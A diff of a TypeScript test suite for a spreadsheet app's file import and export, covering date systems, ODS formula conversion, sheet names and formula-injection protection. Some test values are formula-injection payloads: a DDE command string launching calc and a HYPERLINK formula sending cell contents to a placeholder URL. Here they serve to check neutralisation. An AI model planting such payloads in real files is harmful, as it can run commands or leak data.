@@ -3,8 +3,8 @@ import * as XLSX from '@e965/xlsx';
 import JSZip from 'jszip';
 import { createSheetEvaluator, cellInputValue } from '@zentrova-one/formula';
 import {
-  csvField, csvText, exportLossReport, exportOds, exportXlsx, formulaFromXlsx, formulaToXlsx, importSheets, issueLine,
-  SheetImportError, type ExportedSheet, type FidelityIssue,
+  csvField, csvText, exportLossReport, exportOds, exportSheetNames, exportXlsx, formulaFromXlsx, formulaToXlsx, importSheets, isDateFormat,
+  issueLine, odsFormula, SheetImportError, writtenCell, type ExportedSheet, type FidelityIssue,
 } from './io';
 
 const fileOf = (name: string, data: ArrayBuffer | Uint8Array | string) => {
@@ -82,6 +82,16 @@ describe('import of .xlsx quirks', () => {
     expect(sheet!.styles[0]?.style.fmt).toBe('date');
   });
 
+  it.each(['xlsx', 'xls'] as const)('keeps a time alone in a 1904-system .%s as a time, not a day of 1904', async (kind) => {
+    const file = sheetJsFixture(`times.${kind}`, kind === 'xls' ? 'biff8' : 'xlsx', (wb) => {
+      const ws = XLSX.utils.aoa_to_sheet([[{ t: 'n', v: 0.75, z: 'hh:mm' }, { t: 'n', v: 43844.5, z: 'yyyy-mm-dd hh:mm' }]]);
+      XLSX.utils.book_append_sheet(wb, ws, 'Times');
+      wb.Workbook = { WBProps: { date1904: true } };
+    });
+    const [sheet] = await importSheets(file);
+    expect(sheet!.rows[0]).toEqual(['0.75', '45306.5']);
+  });
+
   it('reads a formula as its raw text, styles, merges, and reports sheets beyond 26', async () => {
     const file = await xlsxFixture((wb) => {
       for (let i = 1; i <= 30; i++) wb.addWorksheet(`S${i}`);
@@ -138,6 +148,8 @@ describe('import of other formats', () => {
   it('.csv drops trailing empty lines and keeps quotes and line breaks; .tsv splits at tabs', async () => {
     const [csv] = await importSheets(fileOf('a.csv', 'x,"say ""hi""","two\nlines"\n1,2,3\n\n\n'));
     expect(csv!.rows).toEqual([['x', 'say "hi"', 'two\nlines'], ['1', '2', '3']]);
+    const [formulas] = await importSheets(fileOf('f.csv', '"=HYPERLINK(""http://x/?""&A2,""x"")",=1+2,\'kept,12\n'));
+    expect(formulas!.rows).toEqual([["'=HYPERLINK(\"http://x/?\"&A2,\"x\")", "'=1+2", "''kept", '12']]);
     const [tsv] = await importSheets(fileOf('a.tsv', 'a\tb,c\n1\t2\n'));
     expect(tsv!.rows).toEqual([['a', 'b,c'], ['1', '2']]);
   });
@@ -160,7 +172,7 @@ describe('export', () => {
       { row: 0, column: 0, value: '10' },
       { row: 1, column: 0, value: '-2.5', style: { fmt: 'percent' } },
       { row: 2, column: 0, value: '=SUM(A1:A2)', result: 7.5, style: { b: true, color: '#ff0000', bg: '#00ff00', align: 'right' } },
-      { row: 3, column: 0, value: '=IFS(A1>1,"y",TRUE,"n")', result: 'y' },
+      { row: 3, column: 0, value: '=IFS(A1>1,"y",A1<=1,"n")', result: 'y' },
       { row: 0, column: 1, value: 'text' },
     ], { name: 'Da:ta', merges: [{ r1: 5, c1: 0, r2: 6, c2: 2 }] }),
     exported([{ row: 0, column: 0, value: 'second' }], { name: 'da?ta' }),
@@ -176,16 +188,16 @@ describe('export', () => {
     expect(ws.A2!.z).toBe('0.00%');
     expect(ws.A3!.f).toBe('SUM(A1:A2)');
     expect(ws.A3!.v).toBe(7.5);
-    expect(ws.A4!.f).toBe('_xlfn.IFS(A1>1,"y",TRUE,"n")');
+    expect(ws.A4!.f).toBe('_xlfn.IFS(A1>1,"y",A1<=1,"n")');
     expect(ws.B1!.v).toBe('text');
     expect(ws['!merges']).toEqual([{ s: { r: 5, c: 0 }, e: { r: 6, c: 2 } }]);
     // and back through the import: styles and the engine's formula text
     const [again] = await importSheets(fileOf('again.xlsx', await blob.arrayBuffer()));
-    expect(again!.rows[3]![0]).toBe('=IFS(A1>1,"y",TRUE,"n")');
+    expect(again!.rows[3]![0]).toBe('=IFS(A1>1,"y",A1<=1,"n")');
     expect(again!.styles).toContainEqual({ row: 2, column: 0, style: { b: true, color: '#FF0000', bg: '#00FF00', align: 'right' } });
   });
 
-  it('.ods keeps values and merges for another reader', async () => {
+  it('.ods keeps values, formulas with their values and merges for another reader', async () => {
     const blob = await exportOds(sheets);
     const zip = await JSZip.loadAsync(await blob.arrayBuffer());
     const xml = await zip.file('content.xml')!.async('string');
@@ -193,7 +205,11 @@ describe('export', () => {
     const tables = [...doc.getElementsByTagName('table:table')];
     expect(tables.map((t) => t.getAttribute('table:name'))).toEqual(['Data', 'data_2']);
     const cells = [...tables[0]!.getElementsByTagName('table:table-cell')];
-    expect(cells.map((c) => c.textContent)).toEqual(expect.arrayContaining(['10', '-2.5', 'text', '=SUM(A1:A2)']));
+    expect(cells.map((c) => c.textContent)).toEqual(expect.arrayContaining(['10', '-2.5', 'text', '7.5', 'y']));
+    const sum = cells.find((c) => c.textContent === '7.5')!;
+    expect(sum.getAttribute('table:formula')).toBe('of:=SUM([.A1:.A2])');
+    expect(sum.getAttribute('office:value')).toBe('7.5');
+    expect(cells.find((c) => c.textContent === 'y')!.getAttribute('table:formula')).toBe('of:=IFS([.A1]>1;"y";[.A1]<=1;"n")');
     expect(cells.find((c) => c.textContent === '10')!.getAttribute('office:value-type')).toBe('float');
     expect(cells.some((c) => c.getAttribute('table:number-columns-spanned') === '3' && c.getAttribute('table:number-rows-spanned') === '2')).toBe(true);
   });
@@ -234,5 +250,59 @@ describe('export', () => {
     ]);
     expect(exportLossReport('ods', sheets).map(issueLine)).toEqual(['Da:ta — Cell formatting (2 styled cells — .ods export keeps values and merges only)']);
     expect(exportLossReport('xlsx', sheets)).toEqual([]);
+  });
+});
+
+describe('export that never fails nor turns texts into formulas', () => {
+  it.each([
+    ['=SUM(A1:A3)', 6, { kind: 'formula', formula: 'SUM(A1:A3)', result: 6 }],
+    ["=cmd|' /C calc'!A0", undefined, { kind: 'text', value: "=cmd|' /C calc'!A0" }],
+    ['=HYPERLINK("http://x/?"&A2,"x")', undefined, { kind: 'text', value: '=HYPERLINK("http://x/?"&A2,"x")' }],
+    ["'=1+2", undefined, { kind: 'text', value: '=1+2' }],
+    ["'007", undefined, { kind: 'text', value: '007' }],
+    ['-2.5', undefined, { kind: 'number', value: -2.5 }],
+    ['', undefined, { kind: 'empty' }],
+  ] as const)('%s is written as %j', (value, result, written) => {
+    expect(writtenCell({ row: 0, column: 0, value, ...(result === undefined ? {} : { result }) })).toEqual(written);
+  });
+
+  it.each([
+    [["Q1 'plan'"], ["Q1 'plan"]],
+    [["'quoted'", "''"], ['quoted', 'Sheet2']],
+    [['a'.repeat(30) + "'x"], ['a'.repeat(30)]],
+    [['Data', 'DATA', "'data'"], ['Data', 'DATA_2', 'data_3']],
+  ])('sheet names %j are written as %j', (names, written) => {
+    expect(exportSheetNames(names)).toEqual(written);
+  });
+
+  it('writes a workbook with a sheet named with apostrophes and a malformed style from a peer', async () => {
+    const sheet = exported([
+      { row: 0, column: 0, value: '1', style: { color: 5, bg: 'red', align: 'middle', b: 'yes' } as never },
+      { row: 1, column: 0, value: '2', style: { color: '#aabbcc' } },
+    ], { name: "'Q1 'plan''" });
+    for (const write of [exportXlsx, exportOds]) await expect(write([sheet])).resolves.toBeInstanceOf(Blob);
+    const wb = XLSX.read(new Uint8Array(await (await exportXlsx([sheet])).arrayBuffer()), { type: 'array', cellStyles: true });
+    expect(wb.SheetNames).toEqual(["Q1 'plan"]);
+  });
+
+  it.each([
+    ['SUM(A1:A3)', 'of:=SUM([.A1:.A3])'],
+    ['IF(b2>1,"a, b; c",Data!C3)', 'of:=IF([.B2]>1;"a, b; c";[$\'Data\'.C3])'],
+    ["SUM('Q1 ''plan'''!A1:B2)+LOG10(D4)", "of:=SUM([$'Q1 ''plan'''.A1:.B2])+LOG10([.D4])"],
+    ['$A$1*2', 'of:=[.$A$1]*2'],
+  ])('%s is %s in .ods', (formula, ods) => {
+    expect(odsFormula(formula)).toBe(ods);
+  });
+
+  it.each([
+    ['dd/mm/yyyy', true],
+    ['hh:mm', true],
+    ['[Red]#,##0', false],
+    ['General;[Red]-General', false],
+    ['0" d"', false],
+    ['#,##0\\ "days"', false],
+    ['[$-409]mmm d, yyyy', true],
+  ])('the format %s is a date or time format: %s', (format, date) => {
+    expect(isDateFormat(format)).toBe(date);
   });
 });
